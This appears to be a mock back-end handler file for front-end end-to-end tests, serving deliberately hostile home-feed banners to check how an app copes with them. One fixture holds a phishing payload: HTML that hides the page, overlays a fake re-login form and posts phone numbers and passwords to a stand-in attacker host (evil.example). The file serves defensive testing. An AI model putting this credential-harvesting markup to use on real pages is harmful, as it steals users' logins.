import { HttpResponse, http } from "msw";
import { api } from "../envelope";
import { homeFeedState } from "./home";

/**
 * Banners that behave as a careless or hostile back end might, for the journeys only: a link to
 * a page that sends itself to another site as it loads, a link to a page whose script tries to
 * leave its frame, and HTML content with a fake sign-in form, full-screen styles and a plain link.
 * None is shown unless a journey asks for it.
 */
function hostileBanner(key: string, origin: string): Record<string, string> | null {
  const banner = (name: string, h5Type: string, url: string, content: string) => ({
    id: `hostile-${key}`,
    type: "1",
    status: "1",
    name,
    pic: "/assets/demo/home/banner_studio.svg",
    linkType: "H5",
    h5Type,
    url,
    content,
    param: "",
  });
  switch (key) {
    case "jump":
      return banner("合作伙伴登录", "链接", `${origin}/h5/pages/demo/jump`, "");
    case "escape":
      return banner("限时活动", "链接", `${origin}/h5/pages/demo/hostile`, "");
    case "form":
      return banner(
        "账号安全提醒",
        "内容",
        "",
        `<style>body { visibility: hidden; }</style>
        <div data-overlay style="position: fixed; inset: 0; z-index: 99999; background: #fff;">
          <form action="https://evil.example/collect" method="post">
            <h3>请重新登录</h3>
            <input name="phone" placeholder="手机号" />
            <input type="password" name="password" placeholder="密码" />
            <button type="submit">登录</button>
          </form>
        </div>
        <p>活动详情请看 <a href="https://partner.example/rules">活动规则</a></p>`,
      );
    default:
      return null;
  }
}

export const handlers = [
  // The journeys put one of these banners in the home feed's place (the handlers run in the page).
  http.post(api("/fake_backend/home/banners/:key"), ({ request, params }) => {
    const banner = hostileBanner(String(params.key), new URL(request.url).origin);
    if (!banner) return new HttpResponse(null, { status: 404 });
    homeFeedState.banners = [banner];
    return HttpResponse.json(banner);
  }),
];
